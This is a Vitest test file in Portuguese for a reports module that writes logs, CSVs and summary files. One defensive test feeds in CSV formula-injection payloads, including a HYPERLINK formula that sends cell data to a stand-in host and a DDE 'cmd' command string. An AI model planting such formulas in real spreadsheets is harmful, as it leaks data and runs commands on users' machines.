import { mkdtempSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { describe, expect, it } from 'vitest';
import { gravarRegistro, gravarResumo } from './relatorios';

function pastaTemporaria(): string {
  return mkdtempSync(join(tmpdir(), 'lumeport-relatorios-'));
}

describe('registro de execução', () => {
  it('grava o log em UTF-8 sem BOM e a planilha com BOM, ";" e CRLF, sem quebra no fim', () => {
    const pasta = pastaTemporaria();
    const em = new Date(Date.UTC(2026, 2, 5, 14, 7, 9, 312));
    const r = gravarRegistro(
      {
        prefixo: 'troca',
        log: ['Lumeport — troca', 'resposta\ncom duas linhas', ''],
        colunas: ['ordem', 'nome', 'motivo'],
        linhas: [
          [1, 'ALFA "A" LTDA', undefined],
          [2, 'ÇÃO', null],
        ],
      },
      pasta,
      em,
    );
    expect(r.nome).toBe('troca_2026-03-05T14-07-09-312Z');
    const log = readFileSync(r.log);
    expect(log.subarray(0, 3).equals(Buffer.from([0xef, 0xbb, 0xbf]))).toBe(false);
    expect(log.toString('utf8')).toBe('Lumeport — troca\r\nresposta\r\ncom duas linhas\r\n');
    const csv = readFileSync(r.csv);
    expect([...csv.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(csv.subarray(3).toString('utf8')).toBe('ordem;nome;motivo\r\n"1";"ALFA ""A"" LTDA";""\r\n"2";"ÇÃO";""');
  });

  it('um texto que a planilha leria como fórmula ganha um apóstrofo; números com sinal ficam como estão', () => {
    const celulas: [unknown, string][] = [
      ['=HYPERLINK("http://x.example/?"&A1,"Clique")', `"'=HYPERLINK(""http://x.example/?""&A1,""Clique"")"`],
      ['+1+1', `"'+1+1"`],
      ['-2+3', `"'-2+3"`],
      ['@SUM(1+1)', `"'@SUM(1+1)"`],
      ["=cmd|' /C calc'!A0", `"'=cmd|' /C calc'!A0"`],
      ['\t=1', `"'\t=1"`],
      ['\r=1', `"'\r=1"`],
      ['-1.234,56', '"-1.234,56"'],
      [-7.5, '"-7.5"'],
      ['+55 11 5555-0000', `"'+55 11 5555-0000"`],
      ['ALFA = BETA', '"ALFA = BETA"'],
    ];
    const r = gravarRegistro({ prefixo: 'troca', log: [], colunas: ['nome'], linhas: celulas.map(([v]) => [v]) }, pastaTemporaria());
    expect(readFileSync(r.csv, 'utf8').slice(1).split('\r\n')).toEqual(['nome', ...celulas.map(([, campo]) => campo)]);
  });

  it('dois registros do mesmo tipo no mesmo milissegundo não se sobrescrevem', () => {
    const pasta = pastaTemporaria();
    const em = new Date(Date.UTC(2026, 2, 5, 14, 7, 9, 312));
    const registro = (texto: string) => ({ prefixo: 'config_fiscal', log: [texto], colunas: ['a'], linhas: [] });
    const a = gravarRegistro(registro('primeiro'), pasta, em);
    const b = gravarRegistro(registro('segundo'), pasta, em);
    expect(a.nome).not.toBe(b.nome);
    expect(readFileSync(a.log, 'utf8')).toBe('primeiro');
    expect(readFileSync(b.log, 'utf8')).toBe('segundo');
    expect(readdirSync(pasta)).toHaveLength(4);
  });
});

describe('resumo', () => {
  const texto = () => 'Lumeport — resumo\r\n';

  it('vai para a pasta dos resumos quando é absoluta, com BOM', () => {
    const relatorios = pastaTemporaria();
    const resumos = pastaTemporaria();
    const caminho = gravarResumo(`  ${resumos}  `, relatorios, 'troca_x', texto);
    expect(caminho).toBe(join(resumos, 'resumo_troca_x.txt'));
    expect(readFileSync(caminho!, 'utf8')).toBe('\uFEFFLumeport — resumo\r\n');
    expect(readdirSync(relatorios)).toEqual([]);
  });

  it.each([
    ['relativa', () => 'resumos'],
    ['vazia', () => ''],
    ['que não se pode gravar', () => {
      const arquivo = join(pastaTemporaria(), 'arquivo');
      writeFileSync(arquivo, 'x');
      return join(arquivo, 'sub');
    }],
  ])('pasta dos resumos %s manda o resumo para relatorios', (_caso, pasta) => {
    const relatorios = join(pastaTemporaria(), 'relatorios');
    expect(gravarResumo(pasta(), relatorios, 'kserv_x', texto)).toBe(join(relatorios, 'resumo_kserv_x.txt'));
  });

  it('sem texto não grava nada nem responde caminho', () => {
    const relatorios = pastaTemporaria();
    const falha = () => {
      throw new Error('sem dados');
    };
    expect(gravarResumo(undefined, relatorios, 'x', falha)).toBeUndefined();
    expect(readdirSync(relatorios)).toEqual([]);
  });
});
